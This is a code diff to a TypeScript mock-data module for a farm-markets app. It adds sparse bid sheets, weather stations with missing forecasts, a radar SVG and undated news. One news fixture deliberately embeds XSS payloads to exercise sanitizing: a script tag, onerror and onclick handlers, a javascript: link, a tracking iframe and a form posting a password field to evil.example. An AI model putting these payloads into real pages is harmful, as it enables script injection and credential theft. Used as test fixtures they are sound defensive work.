@@ -2,6 +2,7 @@
 // location details, announcements and location alerts. Dates follow the moment the data is built.
 
 import { round } from "../lib/numbers";
+import { RADAR_BASE } from "../lib/services";
 import {
   addDays,
   addMonths,
@@ -250,7 +251,12 @@ interface SheetSetting {
   basis: number;
   offersEnabled: boolean;
   contractsEnabled: boolean;
+  /** A sheet as some feeds send it: no publication time; the last period lacks basis and alternative bid and gives its bid as text. */
+  sparse?: true;
 }
+
+/** Locations whose market data is out of service: their cash bids and futures fail. */
+export const MARKET_DATA_DOWN: readonly string[] = ["9302"];
 
 const SHEETS: Record<string, SheetSetting[]> = {
   "4102": [
@@ -267,7 +273,7 @@ const SHEETS: Record<string, SheetSetting[]> = {
   "5230": [
     { commodity: "wheat", basis: -0.38, offersEnabled: true, contractsEnabled: true },
     { commodity: "corn", basis: -0.35, offersEnabled: true, contractsEnabled: true },
-    { commodity: "barley", basis: -1.35, offersEnabled: false, contractsEnabled: true },
+    { commodity: "barley", basis: -1.35, offersEnabled: false, contractsEnabled: true, sparse: true },
   ],
 };
 
@@ -288,6 +294,7 @@ export interface BidSheet {
   commodity: Commodity;
   offersEnabled: boolean;
   contractsEnabled: boolean;
+  sparse: boolean;
   periods: DeliveryPeriod[];
 }
 
@@ -311,7 +318,14 @@ export function bidSheets(locationCode: string, today: string): BidSheet[] {
         contract,
       };
     });
-    return { locationCode, commodity, offersEnabled: setting.offersEnabled, contractsEnabled: setting.contractsEnabled, periods };
+    return {
+      locationCode,
+      commodity,
+      offersEnabled: setting.offersEnabled,
+      contractsEnabled: setting.contractsEnabled,
+      sparse: setting.sparse === true,
+      periods,
+    };
   });
 }
 
@@ -330,18 +344,21 @@ export function cashBidsReply(location: UserLocation, today: string, now: number
         currency: c.currency,
         unitMeasure: c.unit,
         ...(c.alt ? { altUnitMeasure: c.alt.unit } : {}),
-        pubDate: isoInstant(now - (40 + si * 7) * 60_000),
+        ...(sheet.sparse ? {} : { pubDate: isoInstant(now - (40 + si * 7) * 60_000) }),
         offersEnabled: sheet.offersEnabled,
         contractsEnabled: sheet.contractsEnabled,
-        deliveryPeriods: sheet.periods.map((p) => ({
-          name: p.name,
-          futures: p.futures,
-          basis: p.basis,
-          bid: p.bid,
-          ...(c.alt ? { alternateBid: round(p.bid * c.alt.factor, 2) } : {}),
-          contractMonth: p.contract.monthCode,
-          contractYear: p.contract.yearCode,
-        })),
+        deliveryPeriods: sheet.periods.map((p, pi) => {
+          const gaps = sheet.sparse && pi === sheet.periods.length - 1;
+          return {
+            name: p.name,
+            futures: p.futures,
+            ...(gaps ? {} : { basis: p.basis }),
+            bid: gaps ? p.bid.toFixed(4) : p.bid,
+            ...(c.alt && !gaps ? { alternateBid: round(p.bid * c.alt.factor, 2) } : {}),
+            contractMonth: p.contract.monthCode,
+            contractYear: p.contract.yearCode,
+          };
+        }),
       };
     }),
   };
@@ -363,9 +380,12 @@ interface WeatherSite {
     sunrise: string;
     sunset: string;
   };
-  /** Condition picture, high and low for today and the next four days. */
-  forecast: Array<[string, number, number]>;
+  /** Condition picture (null when the feed sends none), high and low for today and the next four days; null: no forecast at all. */
+  forecast: Array<[string | null, number, number]> | null;
 }
+
+/** Postal codes whose station has nothing to report right now: the service answers 204. */
+export const SILENT_WEATHER_STATIONS: readonly string[] = ["57401"];
 
 const WEATHER_SITES: WeatherSite[] = [
   {
@@ -393,6 +413,21 @@ const WEATHER_SITES: WeatherSite[] = [
     current: { temp: 64, observation: 23, feelsLike: 64, windDir: "NW", windSpeed: 21, humidity: 70, dewPoint: 54, sunrise: "4:51 AM", sunset: "9:38 PM" },
     forecast: [["rainshowers", 68, 50], ["cloudy", 66, 48], ["partlycloudy", 71, 51], ["sunny", 75, 53], ["sunny", 77, 55]],
   },
+  {
+    // A station whose forecast feed is down: current conditions only.
+    zip: "58102",
+    reportingCity: "Fargo, ND",
+    current: { temp: 58, observation: 14, feelsLike: 54, windDir: "NNW", windSpeed: 27, humidity: 44, dewPoint: 37, sunrise: "5:41 AM", sunset: "9:21 PM" },
+    forecast: null,
+  },
+  {
+    // A feed with gaps: an observation code outside the table, a day without a
+    // condition and a condition that names no known picture.
+    zip: "57501",
+    reportingCity: "Pierre, SD",
+    current: { temp: 73, observation: 31, feelsLike: 73, windDir: "W", windSpeed: 11, humidity: 35, dewPoint: 44, sunrise: "6:12 AM", sunset: "9:15 PM" },
+    forecast: [["sunny", 84, 60], [null, 82, 59], ["tornado", 77, 55], ["thunder", 75, 54], ["clear", 81, 57]],
+  },
 ];
 
 /** A postal code in a form the weather service reads: five digits (with an optional +4) or Canadian. */
@@ -404,7 +439,28 @@ export function normalizePostalCode(code: string): string | undefined {
   return ca ? `${ca[1]} ${ca[2]}` : undefined;
 }
 
-export function weatherReply(postalCode: string, today: string) {
+/** Path of the stand-in's radar picture, on the server that answered the weather request. */
+export const RADAR_PATH = `${RADAR_BASE}/map.svg`;
+
+/** A radar picture: rain cells over a grey map, labelled with the postal code. */
+export function radarPicture(postalCode: string): string {
+  const label = postalCode.replace(/[^A-Za-z0-9 ]/g, "").slice(0, 10);
+  return (
+    '<svg xmlns="http://www.w3.org/2000/svg" viewBox="0 0 400 300">' +
+    '<rect width="400" height="300" fill="#d9ddd6"/>' +
+    '<path d="M0 210 C80 190 140 240 220 215 S340 170 400 190" stroke="#b9c0b4" stroke-width="6" fill="none"/>' +
+    '<path d="M120 0 L150 300 M0 90 L400 120" stroke="#c7ccc3" stroke-width="3"/>' +
+    '<ellipse cx="250" cy="110" rx="70" ry="40" fill="#7cc576" opacity=".8"/>' +
+    '<ellipse cx="270" cy="105" rx="35" ry="20" fill="#f2d04b" opacity=".9"/>' +
+    '<ellipse cx="280" cy="102" rx="12" ry="8" fill="#e0533d"/>' +
+    '<ellipse cx="90" cy="220" rx="45" ry="22" fill="#7cc576" opacity=".7"/>' +
+    '<circle cx="200" cy="150" r="5" fill="#1f3d2b"/>' +
+    `<text x="210" y="170" font-family="sans-serif" font-size="16" fill="#1f3d2b">${label}</text>` +
+    "</svg>"
+  );
+}
+
+export function weatherReply(postalCode: string, today: string, origin = "https://radar.talvo-weather.example") {
   const site = WEATHER_SITES.find((s) => s.zip === postalCode);
   if (!site) return undefined;
   const c = site.current;
@@ -422,14 +478,18 @@ export function weatherReply(postalCode: string, today: string) {
       dewPoint: c.dewPoint,
       sunriseTimeLocalString: c.sunrise,
       sunsetTimeLocalString: c.sunset,
-      radarURL: `https://radar.talvo-weather.example/map.png?zip=${encodeURIComponent(site.zip)}&zoom=7`,
+      radarURL: `${origin}${RADAR_PATH}?zip=${encodeURIComponent(site.zip)}&zoom=7`,
     },
-    forecast: site.forecast.map(([condition, highTemp, lowTemp], i) => ({
-      dayOfWeek: weekday(addDays(today, i)),
-      condition,
-      highTemp,
-      lowTemp,
-    })),
+    ...(site.forecast
+      ? {
+          forecast: site.forecast.map(([condition, highTemp, lowTemp], i) => ({
+            dayOfWeek: weekday(addDays(today, i)),
+            ...(condition === null ? {} : { condition }),
+            highTemp,
+            lowTemp,
+          })),
+        }
+      : {}),
   };
 }
 
@@ -441,8 +501,8 @@ interface NewsItem {
   id: string;
   type: string;
   title: string;
-  /** Minutes before the data was built. */
-  ageMinutes: number;
+  /** Minutes before the data was built; null for an item the feed sends without a date. */
+  ageMinutes: number | null;
   synopsis?: string;
   body: string;
 }
@@ -522,9 +582,34 @@ const OTHER_NEWS: NewsItem[] = [
     ageMinutes: 60 * 9,
     body: "Corn      1,102,000 MT\nSoybeans    301,000 MT\nWheat       455,000 MT",
   },
+  {
+    // A long article from a partner feed whose markup carries things that must never run or load.
+    id: "FARM-20931",
+    type: "FARM",
+    title: "Drought Monitor Update: Dry Conditions Expand Across the Central Plains and Western Corn Belt Ahead of Pollination",
+    ageMinutes: 60 * 3,
+    body:
+      "<p>Abnormally dry conditions expanded across <strong>southern Nebraska</strong> and <em>north-central Kansas</em> this week, " +
+      "with topsoil moisture rated short to very short on 48% of acres.</p>" +
+      '<script>document.title = "hijacked"</script>' +
+      '<p><img src="https://images.talvo.example/drought-map.png" alt="Drought map" onerror="alert(1)"> The map shows the change from last week.</p>' +
+      '<iframe src="https://ads.example/track"></iframe>' +
+      '<p onclick="alert(2)">Forecasters expect a return to near-normal rainfall by mid-month, ' +
+      'though <a href="javascript:alert(3)">the extended outlook</a> remains uncertain. ' +
+      'Read the full <a href="https://droughtmonitor.example/current">Drought Monitor</a>.</p>' +
+      "<p>" + "Growers in the affected counties should watch for leaf rolling in the afternoon heat. ".repeat(8) + "</p>" +
+      '<form action="https://evil.example/"><input name="pw"></form>',
+  },
+  {
+    id: "AGC-55140",
+    type: "AGC",
+    title: "Weekly Basis Report",
+    ageMinutes: null,
+    body: "Basis by location will be posted once the week's trades settle.",
+  },
 ];
 
-const newsTime = (item: NewsItem, builtAt: number) => isoInstant(builtAt - item.ageMinutes * 60_000);
+const newsTime = (item: NewsItem, builtAt: number) => (item.ageMinutes === null ? undefined : isoInstant(builtAt - item.ageMinutes * 60_000));
 
 export function newsReply(builtAt: number) {
   return {
